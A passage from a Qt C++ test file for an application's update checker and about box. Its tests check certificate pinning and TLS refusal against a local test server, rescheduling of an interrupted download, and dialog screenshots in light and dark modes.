        // not reach into the next row.
        m_server.releaseStalled();
    }

    // A web module whose certificate is not the one the user accepted for the PBX, or a PBX whose
    // own certificates the user never accepted: no request is made.
    void untrustedCertificate_data()
    {
        QTest::addColumn<bool>("selfSignedAccepted");
        QTest::newRow("another than the accepted one") << true;
        QTest::newRow("own certificates not accepted") << false;
    }
    void untrustedCertificate()
    {
        QFETCH(bool, selfSignedAccepted);
        HttpsTestServer stranger;
        // A folder of its own gives this server a certificate different from the one m_server
        // uses.
        QVERIFY(stranger.start(m_root.path() + "/stranger"));
        stranger.setAnswer("/gatrix/update.php", HttpsTestServer::file(installerBytes(1000, 2), "application/octet-stream"));
        PBXInfo::setPort(QString::number(stranger.serverPort()));
        // The stranger's port is pinned to the other server's certificate. There is thus a pin to
        // compare with, and it does not match, which is a stricter case than no pin at all.
        TlsTrust::setPinnedCertificate(QStringLiteral("127.0.0.1"), stranger.serverPort(),
                                       TlsTrust::fingerprintOf(m_server.certificate()));
        AppGlobals::setAcceptSelfSignedCertificate(selfSignedAccepted);
        ChatterlyHttpUpdate checker;
        const int outcome = runCheck(checker);
        // The shared settings are put back before the first comparison, because a failing one
        // leaves the function and would let the later tests run against the stranger's port.
        AppGlobals::setAcceptSelfSignedCertificate(true);
        PBXInfo::setPort(QString::number(m_server.serverPort()));
        QCOMPARE(outcome, int(ChatterlyHttpUpdate::Failed));
        // The server saw no request at all, so the connection was given up before the address and
        // version were sent.
        QVERIFY(stranger.requests().isEmpty());
        QCOMPARE(folderFiles(), QStringList());
    }

    void webModuleWithoutTls()
    {
        PBXInfo::setWebModuleEncrypted(false);
        ChatterlyHttpUpdate checker;
        const int outcome = runCheck(checker);
        // Restored before the comparisons for the same reason as in untrustedCertificate(): a
        // failure must not leave the web module unencrypted for the tests that follow.
        PBXInfo::setWebModuleEncrypted(true);
        QCOMPARE(outcome, int(ChatterlyHttpUpdate::NoSecureWebModule));
        QVERIFY(m_server.requests().isEmpty());
        QVERIFY(m_plain.requests().isEmpty());
    }

    // The about box shown during a download drops it and only reschedules.
    void checkDuringTransferReschedules()
    {
        HttpsTestServer::Answer stalled = HttpsTestServer::file(installerBytes(100000, 4), "application/octet-stream",
                                                                "attachment; filename=\"nt-setup.exe\"");
        stalled.stallAfter = 30000;
        m_server.setAnswer("/gatrix/update.php", stalled);
        ChatterlyHttpUpdate checker;
        AboutNimbletalker box;
        // From here on each show of the box reaches the checker the way it does in the program.
        // The timer is stopped next, so that its later activity can be put down to the second
        // show.
        wireUpdateCheck(&box, &checker);
        checker.timer()->stop();
        QSignalSpy ended(&checker, &ChatterlyHttpUpdate::checkEnded);
        box.show();
        // The download has to be under way, with its partial file on disk, before the box is shown
        // again. Otherwise the second show would meet an idle checker and simply start a check.
        QTRY_VERIFY(checker.isTransferRunning());
        QTRY_COMPARE(folderFiles().size(), 1); // the partial file
        box.close();
        box.show();
        QTRY_VERIFY(!checker.isTransferRunning());
        QVERIFY(checker.timer()->isActive());
        // Still one request: the second show did not start a download in place of the dropped one.
        QCOMPARE(m_server.requests().size(), 1);
        QCOMPARE(folderFiles(), QStringList());
        // A dropped transfer is not reported as an ended check, so anyone waiting for checkEnded
        // gets no signal from it.
        QVERIFY(ended.isEmpty());
        m_server.releaseStalled();
    }

    void screenshots()
    {
        for (bool dark : {false, true}) {
            WindowShots::applyLook(dark);
            AboutNimbletalker box;
            box.setAppDate(StartUp::buildStamp());
            box.show();
            // The window must really be on the screen before its texts are measured and its
            // picture is taken, as the layout is not final until then.
            QVERIFY(NtTry::exposed(&box));
            QVERIFY2(WindowShots::clippedTexts(&box).isEmpty(), qPrintable(WindowShots::clippedTexts(&box).join(", ")));
            WindowShots::save(&box, QStringLiteral("aboutnimbletalker"), dark);
            // The dialog belongs to the about box and is opened with show(), which returns at
            // once. The loop can therefore examine and close it without a ModalScript.
            LicenseDialog *licences = box.licenseDialog();
            licences->show();
            QVERIFY(NtTry::exposed(licences));
            QVERIFY2(WindowShots::clippedTexts(licences).isEmpty(),
                     qPrintable(WindowShots::clippedTexts(licences).join(", ")));
            WindowShots::save(licences, QStringLiteral("licensedialog"), dark);
            licences->close();
            box.close();
        }
        // The look applies to the whole application, so the dark one of the last round is taken
        // back.
        WindowShots::applyLook(false);
    }
};

// The macro supplies main() with a QApplication, which the widgets need. The moc output is
// included after it because the class with Q_OBJECT is defined in this source file and not in a
// header.
QTEST_MAIN(TestAboutUpdate)
#include "tst_aboutupdate.moc"
